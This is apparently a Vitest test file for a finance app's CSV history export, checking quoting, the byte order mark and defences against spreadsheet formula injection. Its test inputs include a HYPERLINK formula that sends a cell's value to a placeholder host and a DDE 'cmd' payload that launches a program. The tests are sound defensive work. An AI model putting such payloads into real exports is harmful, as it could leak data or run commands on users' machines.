import { describe, expect, it } from 'vitest';
import { LocalDateTime } from '../../models/local-date-time';
import type { Transaction, TransactionFields } from '../../models/transaction';
import { aTransaction } from '../../test-support/records';
import { buildHistoryCsv, csvFileName, withoutBom, type CsvNames } from './history-csv';

const accounts = new Map([
  ['acc-cash', 'Cash'],
  ['acc-semi', 'BCA; Giro'],
  ['acc-quote', 'Dompet "Harian"'],
]);
const categories = new Map([
  ['cat-food', 'Makanan'],
  ['cat-semi', 'Bahan; Kemasan'],
  ['cat-quote', 'Kopi "Susu"'],
  ['cat-break', 'Sewa\nToko'],
]);
const names: CsvNames = {
  accountNameOf: (id) => (id !== undefined && accounts.get(id)) || 'Account?',
  categoryNameOf: (id) => (id !== undefined && categories.get(id)) || 'Lainnya',
};

type Fields = Omit<Partial<TransactionFields>, 'date'> & { id: string; date: string };

function tx(fields: Fields): Transaction {
  return aTransaction({ accountId: 'acc-cash', ...fields, date: LocalDateTime.parse(fields.date) });
}

// The byte order mark first, so a spreadsheet guessing the encoding reads the text as UTF-8.
const HEADER = '\ufeffTanggal;Jenis;Kategori;Account;Catatan;Jumlah\n';

describe('buildHistoryCsv', () => {
  it('writes the byte order mark and the header alone for no transaction', () => {
    expect(buildHistoryCsv([], names)).toBe(HEADER);
    expect(new TextEncoder().encode(HEADER).slice(0, 3)).toEqual(
      new Uint8Array([0xef, 0xbb, 0xbf]),
    );
  });

  it('gives a reader the text without its one leading byte order mark', () => {
    const text = buildHistoryCsv(
      [tx({ id: 'tx-1', date: '2025-03-01T08:00:00.000', note: '\ufeffé 🍜' })],
      names,
    );
    expect(withoutBom(text)).toBe(
      'Tanggal;Jenis;Kategori;Account;Catatan;Jumlah\n2025-03-01 08:00;Pengeluaran;Makanan;"Cash";"\ufeffé 🍜";25000\n',
    );
    expect(withoutBom('Tanggal')).toBe('Tanggal');
  });

  it.each<[string, Fields, string]>([
    [
      'a plain expense',
      { id: '1', date: '2025-03-07T10:00:00.000' },
      '2025-03-07 10:00;Pengeluaran;Makanan;"Cash";"";25000',
    ],
    [
      'an income with a note holding quotes, a semicolon and line breaks',
      {
        id: '2',
        date: '2025-12-31T23:59:00.000',
        type: 'income',
        note: 'Dari "Bu Ani"; lunas\nterima kasih\r\n',
        amount: 1500000,
      },
      '2025-12-31 23:59;Pemasukan;Makanan;"Cash";"Dari ""Bu Ani""; lunas\nterima kasih\r\n";1500000',
    ],
    [
      'a transfer between names with a semicolon and quotes',
      {
        id: '3',
        date: '2025-01-02T00:00:00.000',
        type: 'transfer',
        accountId: 'acc-semi',
        categoryId: undefined,
        toAccountId: 'acc-quote',
        amount: 75000.5,
      },
      '2025-01-02 00:00;Transfer;Transfer;"BCA; Giro -> Dompet ""Harian""";"";75001',
    ],
    [
      'a transfer without target',
      {
        id: '4',
        date: '2025-01-02T00:00:00.000',
        type: 'transfer',
        categoryId: undefined,
        toAccountId: undefined,
      },
      '2025-01-02 00:00;Transfer;Transfer;"Cash -> Account?";"";25000',
    ],
    [
      'a category name with a semicolon',
      { id: '5', date: '2025-02-03T00:00:00.000', categoryId: 'cat-semi', amount: 0.4 },
      '2025-02-03 00:00;Pengeluaran;"Bahan; Kemasan";"Cash";"";0',
    ],
    [
      'a category name with quotes',
      { id: '6', date: '2025-02-03T00:00:00.000', categoryId: 'cat-quote', amount: 2.5 },
      '2025-02-03 00:00;Pengeluaran;"Kopi ""Susu""";"Cash";"";3',
    ],
    [
      'a category name with a line break',
      { id: '7', date: '2025-02-03T00:00:00.000', categoryId: 'cat-break' },
      '2025-02-03 00:00;Pengeluaran;"Sewa\nToko";"Cash";"";25000',
    ],
    [
      'an expense without category on an unknown account',
      {
        id: '8',
        date: '2024-02-29T00:00:00.000',
        categoryId: undefined,
        accountId: 'acc-gone',
        amount: 1e21,
      },
      '2024-02-29 00:00;Pengeluaran;Lainnya;"Account?";"";1e+21',
    ],
  ])('writes %s', (_, fields, line) => {
    expect(buildHistoryCsv([tx(fields)], names)).toBe(`${HEADER}${line}\n`);
  });

  it('keeps the given order and ends every line with one line feed', () => {
    const text = buildHistoryCsv(
      [
        tx({ id: 'b', date: '2025-03-08T00:00:00.000', note: 'ayam; "geprek"' }),
        tx({ id: 'a', date: '2025-03-07T00:00:00.000', accountId: 'acc-semi', amount: 12000 }),
      ],
      names,
    );
    expect(text).toBe(
      HEADER +
        '2025-03-08 00:00;Pengeluaran;Makanan;"Cash";"ayam; ""geprek""";25000\n' +
        '2025-03-07 00:00;Pengeluaran;Makanan;"BCA; Giro";"";12000\n',
    );
  });
});

describe('buildHistoryCsv against formulas', () => {
  // Each text goes into the note, the category name and the account name of one expense.
  it.each<[string, string, string, string]>([
    // label, text, as written between quotes, as written for a category
    ['an equals sign', '=1+1', `"'=1+1"`, `'=1+1`],
    ['a plus sign', '+62 812', `"'+62 812"`, `'+62 812`],
    ['a minus sign', '-5 kg', `"'-5 kg"`, `'-5 kg`],
    ['an at sign', '@SUM(A1)', `"'@SUM(A1)"`, `'@SUM(A1)`],
    ['a tab', '\tgeser', `"'\tgeser"`, `'\tgeser`],
    ['a carriage return', '\rbaris', `"'\rbaris"`, `"'\rbaris"`],
    [
      'a link that sends another cell away',
      '=HYPERLINK("http://contoh.test/?x="&B2;"Klik")',
      `"'=HYPERLINK(""http://contoh.test/?x=""&B2;""Klik"")"`,
      `"'=HYPERLINK(""http://contoh.test/?x=""&B2;""Klik"")"`,
    ],
    ['a DDE call', "=cmd|' /C calc'!A0", `"'=cmd|' /C calc'!A0"`, `'=cmd|' /C calc'!A0`],
    ['an apostrophe already', "'=1+1", `"'=1+1"`, `'=1+1`],
    ['a space before the sign', ' =1+1', `" =1+1"`, ` =1+1`],
    ['a sign further in', 'Bahan = 2+3', `"Bahan = 2+3"`, `Bahan = 2+3`],
    ['a digit', '1+1', `"1+1"`, `1+1`],
    ['a double quote', '"=1"', `"""=1"""`, `"""=1"""`],
    ['a line feed', '\n=1', `"\n=1"`, `"\n=1"`],
    ['a percent sign', '%50', `"%50"`, `%50`],
  ])('starting with %s', (_, text, quoted, bare) => {
    const named: CsvNames = { accountNameOf: () => text, categoryNameOf: () => text };
    const row = tx({ id: 'f', date: '2025-04-01T08:00:00.000', note: text, amount: 12000 });
    expect(buildHistoryCsv([row], named)).toBe(
      `${HEADER}2025-04-01 08:00;Pengeluaran;${bare};${quoted};${quoted};12000\n`,
    );
  });

  it('guards a transfer by the name it starts with and leaves its category alone', () => {
    const named: CsvNames = {
      accountNameOf: (id) => (id === 'acc-from' ? '-Kas' : '=Bank'),
      categoryNameOf: () => '=never',
    };
    const row = tx({
      id: 't',
      date: '2025-04-02T00:00:00.000',
      type: 'transfer',
      accountId: 'acc-from',
      toAccountId: 'acc-to',
      categoryId: undefined,
      note: '+ongkir',
      amount: 50000,
    });
    expect(buildHistoryCsv([row], named)).toBe(
      `${HEADER}2025-04-02 00:00;Transfer;Transfer;"'-Kas -> =Bank";"'+ongkir";50000\n`,
    );
  });
});

describe('csvFileName', () => {
  it('names the file by whole milliseconds', () => {
    expect(csvFileName(1741312800123.9)).toBe('rekatu_1741312800123.csv');
  });
});
